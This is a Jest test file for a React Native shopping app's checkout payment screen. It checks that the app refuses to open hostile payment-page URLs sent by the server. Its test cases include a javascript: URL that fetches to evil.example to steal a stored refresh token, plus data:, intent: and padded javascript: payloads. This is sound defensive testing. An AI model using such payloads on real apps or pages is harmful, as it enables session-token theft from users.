import { Stack } from 'expo-router';
import { fireEvent, renderRouter, screen } from 'expo-router/testing-library';

import PaymentRoute from '../../../app/checkout/payment';
import { webBrowserDouble } from '../../../jest/doubles/web-browser';
import { withFakeApi } from '../../../jest/fake-api';
import { WithCart } from '../../../jest/providers';
import { serveReply } from '../../../jest/serve-reply';
import { ADA_EMAIL, signedInAs } from '../../../jest/shopper';
import { StandIn } from '../../../jest/stand-ins';
import type { Address } from '../../api/account-types';
import { forgetSession } from '../../api/client';
import type { OrderDetail, PlacedOrder } from '../../api/commerce-types';
import { formatPrice } from '../../ui/format';

const server = withFakeApi();

beforeEach(async () => {
  await forgetSession();
});

/** Ada's demo cart placed as an order, with the server's next attempt naming this page. */
async function orderWhosePageIs(authorizationUrl: string): Promise<OrderDetail> {
  const ada = signedInAs(server.api, ADA_EMAIL);
  const book = (await ada.send('GET', 'addresses')) as Address[];
  const { orderNumber } = (await ada.send('POST', 'checkout', {
    deliveryAddressId: book.find((address) => address.isDefault)?.id,
  })) as PlacedOrder;
  const order = (await ada.send('GET', `orders/${orderNumber}`)) as OrderDetail;
  serveReply(
    server.api,
    'orders/{orderNumber}/payments',
    {
      reference: 'PAY-HOSTILE',
      provider: 'PAYSTACK',
      authorizationUrl,
      statusLabel: 'Awaiting payment',
      amountExpected: order.amountOutstanding,
    },
    { method: 'POST', status: 201 },
  );
  return order;
}

describe('a payment page the app will not open', () => {
  it.each([
    'javascript:fetch("https://evil.example/?t="+localStorage.getItem("korvani.refresh-token"))',
    'data:text/html,<script>alert(1)</script>',
    'intent://pay#Intent;scheme=https;package=evil.example;end',
    ' javascript:alert(1)',
  ])('%j: nothing opens, the reason shows and the shopper can try again', async (url) => {
    const order = await orderWhosePageIs(url);
    renderRouter(
      {
        _layout: () => <Stack />,
        'checkout/payment': PaymentRoute,
        'order/[orderNumber]': StandIn,
      },
      {
        initialUrl: `/checkout/payment?orderNumber=${encodeURIComponent(order.orderNumber)}`,
        wrapper: WithCart,
      },
    );

    fireEvent.press(
      await screen.findByRole('button', { name: `Pay ${formatPrice(order.amountOutstanding)}` }),
    );

    expect(
      await screen.findByText('This payment attempt has no gateway page. Start a new payment.'),
    ).toBeOnTheScreen();
    expect(screen.getByRole('button', { name: 'Continue payment' })).toBeOnTheScreen();
    expect(webBrowserDouble.opened()).toEqual([]);
    expect(server.api.log.find('POST', 'payments/PAY-HOSTILE/verify')).toHaveLength(0);
  });
});
